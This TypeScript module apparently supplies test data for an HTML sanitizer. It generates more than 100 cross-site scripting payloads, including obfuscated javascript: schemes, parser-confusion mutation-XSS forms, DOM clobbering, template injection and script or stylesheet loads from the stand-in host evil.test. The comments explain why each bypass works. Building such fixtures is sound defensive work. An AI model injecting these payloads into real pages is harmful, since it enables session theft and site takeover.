// Markup an attacker could get into a shop's texts. Every payload that runs sets window.__xss; every one that
// loads something asks a host outside the app (evil.test).
const RUN = 'window.__xss=1'
/**
 * The host part is repeated as a literal in FOREIGN_HOST below, so the two have to change
 * together. Otherwise a comparison with that constant no longer matches the addresses inside the
 * payloads.
 */
const FAR = 'https://evil.test'

/**
 * Ten names crossed with the five tags below give 50 payloads. Some pairs need a user event, such
 * as onclick or onwheel, and some do not fire on the tag they land on, so an unset window.__xss
 * does not by itself show that the attribute was removed.
 */
const handlers = ['onerror', 'onload', 'onclick', 'onmouseover', 'onfocus', 'onanimationstart', 'ontoggle', 'onpointerenter', 'onbegin', 'onwheel']
/**
 * RUN holds no quote, so it fits whole between the double quotes: 'onerror' in the first builder
 * gives <img src=x onerror="window.__xss=1">. The extra attributes help certain events along: open
 * lets details toggle, and autofocus with tabindex lets the link take focus.
 */
const handlerTags = [
  (h: string) => `<img src=x ${h}="${RUN}">`,
  (h: string) => `<svg ${h}="${RUN}"><rect width="10" height="10"/></svg>`,
  (h: string) => `<details open ${h}="${RUN}"><summary>s</summary></details>`,
  (h: string) => `<a href="#" ${h}="${RUN}" autofocus tabindex="1">a</a>`,
  (h: string) => `<video src=x ${h}="${RUN}"></video>`,
]

/**
 * Eleven addresses on five tags give 55 payloads. The spellings differ because browsers ignore the
 * case of a scheme and drop tabs and leading spaces before reading it, while character references
 * are decoded earlier, by the HTML parser. A plain comparison with "javascript:" would miss those
 * forms.
 */
const schemes = [
  'javascript:window.__xss=1', 'JaVaScRiPt:window.__xss=1', 'java\tscript:window.__xss=1', 'java&#x09;script:window.__xss=1',
  '&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;:window.__xss=1', ' javascript:window.__xss=1', 'vbscript:msgbox(1)',
  'data:text/html,<script>window.__xss=1</script>', 'data:text/html;base64,PHNjcmlwdD53aW5kb3cuX194c3M9MTwvc2NyaXB0Pg==',
  'data:image/svg+xml,<svg onload="window.__xss=1"/>', `${FAR}/x.js`,
]
/**
 * The address goes in as it stands, without escaping, so that the parser sees the references and
 * odd characters above. The iframe and object load as soon as they are inserted; the links and the
 * form act only when used.
 */
const schemeTags = [
  (u: string) => `<a href="${u}">link</a>`,
  (u: string) => `<iframe src="${u}"></iframe>`,
  (u: string) => `<svg><a xlink:href="${u}"><text y="10">t</text></a></svg>`,
  (u: string) => `<form action="${u}"><button>go</button></form>`,
  (u: string) => `<object data="${u}"></object>`,
]

/**
 * Broken nesting and unclosed tags here are intended: they depend on how the HTML parser repairs
 * them, so do not tidy them. In the title entry, for example, the parser ends the title at the
 * first closing tag, although it seems to sit inside an attribute, and the img after it becomes a
 * real element. Not every entry runs a script: some only load from FAR, some use id or name values
 * that can shadow document properties, and the one in double braces matters only to a template
 * engine.
 */
const fixed = [
  `<script>${RUN}</script>`,
  `<SCRIPT SRC=${FAR}/x.js></SCRIPT>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<script>/*</script><script>${RUN}//*/</script>`,
  `<body onload="${RUN}">`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`,
  `<svg><set attributeName="onmouseover" to="${RUN}"/></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${RUN}'/></svg>#x"/></svg>`,
  `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
  `<math><mi xlink:href="javascript:${RUN}">m</mi></math>`,
  `<math href="javascript:${RUN}">CLICK</math>`,
  `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">x</maction></math>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${RUN}">`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<noembed><img title="</noembed><img src=x onerror=${RUN}>"></noembed>`,
  `<xmp><img title="</xmp><img src=x onerror=${RUN}>"></xmp>`,
  `<listing>&lt;img src=x onerror=${RUN}&gt;</listing>`,
  `<template><img src=x onerror="${RUN}"></template>`,
  `<textarea><img title="</textarea><img src=x onerror=${RUN}>"></textarea>`,
  `<title><img title="</title><img src=x onerror=${RUN}>"></title>`,
  `<!--<img src="--><img src=x onerror=${RUN}//">`,
  `<![CDATA[><img src=x onerror=${RUN}>]]>`,
  `<a href="https://shop.test" style="background:url(${FAR}/bg.png)">bg</a>`,
  `<div style="background-image:url('${FAR}/i.png')">css</div>`,
  `<style>@import url(${FAR}/s.css);</style><p>import</p>`,
  `<style>body{background:url(${FAR}/b.png)}</style>`,
  `<style>@font-face{font-family:x;src:url(${FAR}/f.woff)}</style><p style="font-family:x">font</p>`,
  `<link rel="stylesheet" href="${FAR}/s.css">`,
  `<link rel="prefetch" href="${FAR}/p">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<base href="${FAR}/"><a href="x">base</a>`,
  `<img src="${FAR}/pixel.png" alt="remote picture">`,
  `<img srcset="${FAR}/a.png 1x" alt="srcset">`,
  `<picture><source srcset="${FAR}/s.png"><img alt="p"></picture>`,
  `<video poster="${FAR}/poster.png"></video>`,
  `<audio src="${FAR}/a.mp3" autoplay></audio>`,
  `<embed src="${FAR}/e.swf">`,
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<a href="https://shop.test" ping="${FAR}/ping">ping</a>`,
  `<button formaction="javascript:${RUN}">f</button>`,
  `<input autofocus onfocus="${RUN}">`,
  `<select autofocus onfocus="${RUN}"><option>o</option></select>`,
  `<marquee onstart="${RUN}">m</marquee>`,
  `<div popover id="pp" onbeforetoggle="${RUN}">p</div><button popovertarget="pp">t</button>`,
  `<img src=x:alert(1) onerror=eval(atob('d2luZG93Ll9feHNzPTE='))>`,
  `<img """><script>${RUN}</script>">`,
  `<img src="x` + '`' + ` onerror=${RUN}` + '`' + `>`,
  `<svg><style>{font-family:'<img src=x onerror=${RUN}>'}</style></svg>`,
  `<a href="javascript&colon;${RUN}">colon</a>`,
  `<a href="jav&#65;script:${RUN}">entity</a>`,
  `<isindex type=image src=1 onerror=${RUN}>`,
  `<object data="javascript:${RUN}">`,
  `<img src=x onerror=&#119;indow.__xss=1>`,
  `<div id="__proto__"><img name="cookie"></div><form id="location"></form>`,
  `<img name="getElementById"><a id="defaultView">clobber</a>`,
  `<p>{{constructor.constructor('${RUN}')()}}</p>`,
]

/** at least 100 distinct payloads: fixed forms, every handler on several tags, every scheme on every link place */
export const XSS_PAYLOADS: readonly string[] = [...new Set([
  ...fixed,
  ...handlers.flatMap((h) => handlerTags.map((t) => t(h))),
  ...schemes.flatMap((u) => schemeTags.map((t) => t(u))),
])]

/** hosts a payload would load from */
export const FOREIGN_HOST = 'evil.test'
